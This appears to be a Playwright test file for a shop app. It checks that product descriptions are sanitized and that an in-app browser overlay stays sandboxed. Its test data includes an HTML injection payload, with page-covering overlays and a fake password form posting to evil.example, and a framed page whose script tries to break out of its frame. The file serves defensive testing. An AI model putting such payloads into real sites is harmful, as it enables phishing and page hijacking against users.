import { Page, request } from '@playwright/test';

import { expectNoA11yViolations } from './support/axe';
import { expect, openMenu, screenshot, seedStorage, test } from './support/fixtures';
import { API, SHOP_SERVER, placeOrderThroughApi } from './support/shop-server';

const AURORA = { id: '20', name: 'Aurora Machine' };

/** Everything a description could try in order to take over the page around it. */
const HOSTILE_DESCRIPTION =
  '<p class="ok">A fine machine.</p>' +
  '<style>ion-header, ion-footer, .pdp-name { display: none !important; }</style>' +
  '<div class="cover" style="position: fixed; inset: 0; z-index: 2147483647; background: #c00 url(/pub/evil.png)">Hijacked</div>' +
  '<div class="sheet" style="position: absolute; top: 0; left: 0; width: 100vw; height: 100vh; background: #c00">Sheet</div>' +
  '<div class="stuck" style="position: sticky; top: 0; z-index: 99999">Stuck</div>' +
  '<form action="https://evil.example/login"><input type="password" name="pw"><button>Sign in</button></form>' +
  '<input type="checkbox" id="faq-1"><label for="faq-1">Question</label>' +
  '<a class="away" href="https://evil.example/prize">Win a prize</a>';

/** The element painted at the centre of a locator's box. */
function paintedAt(page: Page, selector: string): Promise<boolean> {
  return page.evaluate((sel) => {
    const target = document.querySelector(sel);
    if (!target) return false;
    const box = target.getBoundingClientRect();
    const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);
    return hit !== null && (target === hit || target.contains(hit) || hit.contains(target));
  }, selector);
}

test('a hostile product description changes nothing outside its box', async ({ page, shop }) => {
  const api = await request.newContext({ baseURL: SHOP_SERVER });
  const reply = (await (await api.get(`${API}/products/detail/${AURORA.id}`)).json()) as {
    records: { product_information: { mobile_description: string } }[];
  };
  await api.dispose();
  reply.records[0].product_information.mobile_description = HOSTILE_DESCRIPTION;
  await shop.fault({ method: 'GET', path: `${API}/products/detail/${AURORA.id}`, status: 200, body: reply });

  await page.goto(`/product-detail/${AURORA.id}`);
  const box = page.locator('.pdp-description');
  await expect(box.locator('p.ok')).toHaveText('A fine machine.');
  await expect(page.locator('.pdp-name')).toHaveText(AURORA.name);

  // What it needs stays: text, the question's check box and its label.
  await expect(box.locator('input[type="checkbox"]#faq-1')).toHaveCount(1);
  await expect(box.locator('label[for="faq-1"]')).toHaveText('Question');
  // What could take over the page is gone.
  await expect(page.locator('style', { hasText: 'pdp-name' })).toHaveCount(0);
  await expect(box.locator('form, input[type="password"], button')).toHaveCount(0);
  for (const piece of ['.cover', '.sheet', '.stuck']) {
    await expect(box.locator(piece)).not.toHaveAttribute('style', /fixed|absolute|sticky|z-index|url/);
  }
  await expect(box.locator('a.away')).toHaveAttribute('target', '_blank');
  await expect(box.locator('a.away')).toHaveAttribute('rel', 'noopener noreferrer');

  // The page's own parts are shown and on top, where they belong.
  await expect(page.locator('ion-footer .pdp-add')).toBeVisible();
  await expect.poll(() => paintedAt(page, 'ion-footer .pdp-add')).toBe(true);
  await expect.poll(() => paintedAt(page, 'app-product-detail ion-header')).toBe(true);
  await expect.poll(() => paintedAt(page, '.pdp-name')).toBe(true);
  await screenshot(page, 'product-detail-hostile-description');
});

/** A page of the shop's website that tries to leave the frame in every way a page can. */
const FRAMED_PAGE = `<!doctype html><html lang="en"><head><meta charset="utf-8"><title>Machine care</title></head>
<body><main><h1>Machine care</h1>
<p><a id="first" href="#tips">Tips</a></p>
<p><a id="leave" target="_top" href="/bag">Leave the frame</a></p>
<p><a id="last" href="#help">Help</a></p></main>
<script>
  try { window.top.location.href = '/login'; } catch (e) {}
  try { window.open('/login'); } catch (e) {}
</script></body></html>`;

async function openMachineCare(page: Page): Promise<void> {
  await page.goto('/home');
  await openMenu(page);
  const menu = page.locator('ion-menu');
  await menu.getByRole('button', { name: 'Machines', exact: true }).click();
  await menu.getByText('Machine Care & Troubleshooting').click();
  await expect(page.locator('.app-iab-overlay')).toBeVisible();
}

/** Places a card-paid order through the API; the card page address it leads to (with its payment token). */
async function placeCardOrder(token: string): Promise<string> {
  const placed = await placeOrderThroughApi(token, { sku: 'CAP-JAVA-ESPRESSO', qty: 10 }, 'sprintmigs');
  return placed.redirect ?? '';
}

/** True while focus is on the overlay or inside its frame. */
function focusInOverlay(page: Page): Promise<boolean> {
  return page.evaluate(() => document.activeElement?.closest('.app-iab-overlay') != null);
}

test.describe('in-app browser overlay', () => {
  test.beforeEach(async ({ page }) => {
    await seedStorage(page, { 'skip-auth': 'true' });
  });

  test('shows the host, keeps focus inside, closes with Escape and never lets the page navigate the app', async ({
    page,
  }) => {
    await page.route('**/machine-assistance', (route) =>
      route.fulfill({ status: 200, contentType: 'text/html', body: FRAMED_PAGE }),
    );
    await openMachineCare(page);
    const overlay = page.locator('.app-iab-overlay');
    const frame = page.frameLocator('.app-iab-frame');
    await expect(frame.locator('h1')).toHaveText('Machine care');

    await expect(page.getByRole('dialog', { name: new URL(page.url()).host })).toBeVisible();
    await expect(overlay.locator('.app-iab-host')).toHaveText(new URL(page.url()).host);
    await expect(overlay.getByRole('button', { name: 'Close' })).toBeFocused();
    await screenshot(page, 'in-app-browser-overlay');
    await expectNoA11yViolations(page);

    // The page's script and its target="_top" link leave the app where it was.
    await frame.locator('#leave').click();
    await expect(page).toHaveURL(/\/home$/);
    expect(page.context().pages()).toHaveLength(1);

    for (const key of ['Tab', 'Tab', 'Tab', 'Tab', 'Tab', 'Shift+Tab', 'Shift+Tab', 'Shift+Tab', 'Shift+Tab']) {
      await page.keyboard.press(key);
      expect(await focusInOverlay(page), `focus after ${key}`).toBe(true);
    }

    // Escape closes it even while focus is in the page it holds.
    await frame.locator('#first').focus();
    await page.keyboard.press('Escape');
    await expect(overlay).toHaveCount(0);
    await expect(page).toHaveURL(/\/home$/);
  });

  test('the fake card payment page works inside the sandboxed frame', async ({ page, shop }) => {
    const cardPage = await placeCardOrder(await shop.login());
    await page.route('**/machine-assistance', (route) =>
      route.fulfill({ status: 302, headers: { Location: cardPage } }),
    );
    await openMachineCare(page);
    const frame = page.frameLocator('.app-iab-frame');
    await expect(frame.locator('h1')).toHaveText('Card payment');
    await frame.getByRole('link', { name: 'Pay' }).click();
    await expect(frame.locator('h1')).toHaveText('Payment complete');
    await page.keyboard.press('Escape');
    await expect(page.locator('.app-iab-overlay')).toHaveCount(0);
  });
});

for (const address of ['/no-such-page/at-all?x=1', '/(x:y)', '/product-detail/20(aux:x)', '/search?q=%zz']) {
  test(`the address ${address}, which matches no page or cannot be read, opens the home page with its header and menu`, async ({
    page,
  }) => {
    await seedStorage(page, { 'skip-auth': 'true' });
    await page.goto(address);
    await expect(page).toHaveURL(/\/home$/);
    await expect(page.locator('app-home app-header')).toBeVisible();
    await openMenu(page);
    await expect(page.locator('ion-menu').getByText('Login / Register')).toBeVisible();
  });
}
